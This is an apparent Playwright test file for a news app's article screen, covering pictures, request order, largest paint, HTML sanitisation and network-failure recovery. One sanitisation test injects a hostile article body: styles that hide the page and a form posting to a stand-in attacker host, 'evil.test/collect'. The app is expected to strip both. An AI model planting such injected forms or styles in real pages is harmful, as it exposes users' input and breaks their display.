/*
 * Opens one seeded article in a browser and checks what a reader gets from it: its pictures and
 * preview, the order of its requests, its largest paint, a body stripped of styles and forms, and
 * recovery from a failed or unanswered request. Tests that watch, replace or hold back requests
 * set that up before `page.goto`, because the article is asked for as the page loads. Lookups then
 * go through `article`, which narrows them to the article screen.
 */
import { expect, test, type Page } from '@playwright/test'
import { expectAccessible } from './a11y'
import { demoUrl } from './demo'
import { largestPaint } from './paint'

// The seed article of the new city reading room: three pictures, a map link and a phone link.
const PICTURE_ARTICLE = 12

function article(page: Page) {
  return page.locator('[data-testid="screen"][data-route="/pages/infonews/infonews"]')
}

test('an article with pictures opens, shows them, and a picture tap opens the preview', async ({ page }) => {
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  const screen = article(page)
  await expect(screen.getByTestId('article-title')).toHaveText('Ombrith区新建城市书房正式开放 市民可免费借阅', { timeout: 10000 })
  const body = screen.getByTestId('article-body')
  const pictures = body.getByRole('img')
  await expect(pictures).toHaveCount(3)
  // Brings the picture into view first, in case it is loaded only when near the screen.
  await pictures.first().scrollIntoViewIfNeeded()
  await expect(pictures.first()).toBeVisible()
  // A broken picture can still take up room and count as visible; its natural width stays 0 until
  // real image data has arrived.
  await expect.poll(() => pictures.first().evaluate(img => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  await expectAccessible(page)

  // Index 1 is the second picture, so the preview has to open at "2 / 3" rather than at the start.
  await pictures.nth(1).click()
  await expect(page.getByText('2 / 3')).toBeVisible()
})

test('an article that opens the app asks its lead picture before its related news, which still come', async ({ page }) => {
  const asked: string[] = []
  page.on('request', (req) => {
    const path = new URL(req.url()).pathname
    // Only the path is compared, so host and query don't matter.
    if (path.startsWith(`/demo-media/news/${PICTURE_ARTICLE}-0-`)) asked.push('lead picture')
    else if (path.startsWith('/api/news/GetRelatedNews/')) asked.push('related news')
  })
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  await expect(article(page).getByTestId('article-body').getByRole('img')).toHaveCount(3, { timeout: 10000 })
  await expect.poll(() => asked).toContain('related news')
  // The poll above only waits for the related news to be asked; the order is checked here. Related
  // news first fails, and so does a lead picture asked twice before it. Later requests are
  // ignored.
  expect(asked.slice(0, 2)).toEqual(['lead picture', 'related news'])
})

test('the largest paint is the article\'s lead picture, not the launch splash', async ({ page }) => {
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  await expect(page.getByTestId('splash')).toHaveCount(0, { timeout: 8000 })
  // Polled because the largest paint can change while the page is still drawing. Only the listed
  // fields are compared.
  await expect.poll(() => largestPaint(page)).toMatchObject({ tag: 'img', url: expect.stringMatching(new RegExp(`/demo-media/news/${PICTURE_ARTICLE}-0-`)), inSplash: false })
})

test('an article body with a style block and a form draws neither', async ({ page }) => {
  // The real reply is fetched and only its content replaced, so the title and the other fields
  // stay as the server sent them.
  await page.route(`**/api/news/GetNewsById/${PICTURE_ARTICLE}`, async (route) => {
    const reply = await (await route.fetch()).json() as { data: { content: string } }
    // Each rule would show if it took effect: the app would vanish or the page turn red. The
    // checks at the end look for just that.
    reply.data.content = '<style>#app { display: none } body { background: red }</style>'
      + '<p data-mark="text">正文第一段</p>'
      + '<form action="https://evil.test/collect" method="post" data-mark="form"><input name="q" value="x"><button>提交</button></form>'
      + '<svg><style>* { visibility: hidden }</style></svg>'
    await route.fulfill({ json: reply })
  })
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  const body = article(page).getByTestId('article-body')
  // Proves that the body has been drawn; on an empty body the zero count below would pass for
  // nothing.
  await expect(body.locator('[data-mark="text"]')).toHaveText('正文第一段', { timeout: 10000 })
  await expect(body.locator('style, form, input, button')).toHaveCount(0)
  // The button's element is dropped but its label stays as plain text.
  await expect(body).toContainText('提交')
  // Searches the whole document, since a style applies wherever it ends up, not only inside the
  // article's body.
  const styles = await page.evaluate(() => Array.from(document.querySelectorAll('style')).map(s => s.textContent ?? ''))
  expect(styles.filter(css => css.includes('display: none') || css.includes('visibility: hidden'))).toEqual([])
  await expect(article(page).getByTestId('article-title')).toBeVisible()
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
})

test('with the news API cut off an article says so, and shows itself and its comments once it is back', async ({ page }) => {
  await page.route('**/api/news/**', route => route.abort())
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  const screen = article(page)
  await expect(screen.getByTestId('load-failed')).toBeVisible({ timeout: 10000 })
  await expect(screen.getByTestId('load-failed')).toContainText('加载失败，请检查网络')
  // The comments load apart from the article and show their own failure, so each needs its own
  // retry below.
  await expect(screen.getByTestId('foot-comments').getByTestId('load-more')).toHaveText('加载失败，点击重试')
  await expect(page.getByTestId('splash')).toHaveCount(0, { timeout: 8000 })
  await page.screenshot({ path: '/tmp/shot-article-cut.png' })

  await page.unroute('**/api/news/**')
  await screen.getByRole('button', { name: '重新加载' }).click()
  await expect(screen.getByTestId('article-title')).toHaveText('Ombrith区新建城市书房正式开放 市民可免费借阅')
  await expect(screen.getByTestId('article-body').getByRole('img')).toHaveCount(3)
  await screen.getByTestId('foot-comments').getByRole('button', { name: '加载失败，点击重试' }).click()
  await expect(screen.getByTestId('foot-comments').getByTestId('load-more')).not.toHaveAttribute('data-status', 'error')
})

test('an article whose reply never comes shows its failure after the no-answer deadline, and 重新加载 brings it', async ({ page }) => {
  // Installed before the page opens, so that the app's timers run on this clock and the deadline
  // can pass without a real wait.
  await page.clock.install()
  const held: string[] = []
  let holding = true
  await page.route(`**/api/news/GetNewsById/${PICTURE_ARTICLE}`, async (route) => {
    // Held back: the request stays open, as on a network that swallows it.
    if (holding) held.push(route.request().url())
    else await route.fallback()
  })
  await page.goto(`${demoUrl()}/#/pages/infonews/infonews?id=${PICTURE_ARTICLE}`)
  const screen = article(page)
  await expect.poll(() => held.length).toBe(1)
  // The page sent the request as it arrived; the screen waits for it from when it has asked.
  await expect(screen.getByTestId('article')).toBeAttached()
  // With the reply held but no time passed, the screen must still be waiting. This ties the
  // failure below to the deadline.
  await expect(screen.getByTestId('load-failed')).toHaveCount(0)
  // The app's one no-answer deadline, 15 s, well before the transport's own time-out.
  await page.clock.fastForward(15_000)
  await expect(screen.getByTestId('load-failed')).toContainText('加载失败，请检查网络')

  // Only later requests go through. The held one is still unanswered, so the article that appears
  // must come from the retry.
  holding = false
  await screen.getByRole('button', { name: '重新加载' }).click()
  await expect(screen.getByTestId('article-title')).toHaveText('Ombrith区新建城市书房正式开放 市民可免费借阅')
  await expect(screen.getByTestId('article-body').getByRole('img')).toHaveCount(3)
})
